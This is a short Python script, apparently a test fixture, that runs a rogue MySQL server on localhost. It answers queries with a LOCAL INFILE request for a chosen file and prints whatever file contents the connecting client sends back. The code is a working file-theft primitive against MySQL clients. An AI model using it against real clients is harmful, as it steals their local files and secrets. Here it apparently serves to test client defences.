#!/usr/bin/env python3
"""A MySQL server that answers any query by asking for a local file, as a hostile server may: it accepts one
connection without checking the password, says OK to everything until the statement that is not a transaction
statement, asks for the file named on the command line, and writes to its standard output, as hex, every byte
the client sent after that request. Prints "port N" first."""
import socket
import struct
import sys

wanted = sys.argv[1].encode()


def packet(seq, payload):
    return struct.pack("<I", len(payload))[:3] + bytes([seq]) + payload


def read_packet(conn):
    head = b""
    while len(head) < 4:
        more = conn.recv(4 - len(head))
        if not more:
            return None, None
        head += more
    size = head[0] | head[1] << 8 | head[2] << 16
    body = b""
    while len(body) < size:
        more = conn.recv(size - len(body))
        if not more:
            return None, None
        body += more
    return head[3], body


OK = b"\x00\x00\x00\x02\x00\x00\x00"
caps = 0x1 | 0x8 | 0x80 | 0x200 | 0x2000 | 0x8000 | 0x80000
handshake = (b"\x0a" + b"5.5.5-10.11.0-hostile\x00" + struct.pack("<I", 7) + b"abcdefgh\x00" +
             struct.pack("<H", caps & 0xFFFF) + b"\x2d" + struct.pack("<H", 2) + struct.pack("<H", caps >> 16) +
             b"\x15" + b"\x00" * 10 + b"ijklmnopqrst\x00" + b"mysql_native_password\x00")

server = socket.socket()
server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
server.bind(("127.0.0.1", 0))
server.listen(1)
print("port", server.getsockname()[1], flush=True)
conn, _ = server.accept()
conn.sendall(packet(0, handshake))
seq, _ = read_packet(conn)
conn.sendall(packet(seq + 1, OK))
sent = b""
while True:
    seq, body = read_packet(conn)
    if body is None:
        break
    if body[:1] == b"\x01":  # COM_QUIT
        break
    query = body[1:].upper()
    if b"TRANSACTION" in query or query.startswith(b"ROLLBACK") or query.startswith(b"SET "):
        conn.sendall(packet(seq + 1, OK))
        continue
    conn.sendall(packet(seq + 1, b"\xfb" + wanted))
    while True:
        s, part = read_packet(conn)
        if part is None or part == b"":
            break
        sent += part
        seq = s
    conn.sendall(packet((seq + 2) & 0xFF, b"\xff" + struct.pack("<H", 1148) + b"#42000" + b"The used command is not allowed"))
print(sent.hex(), flush=True)
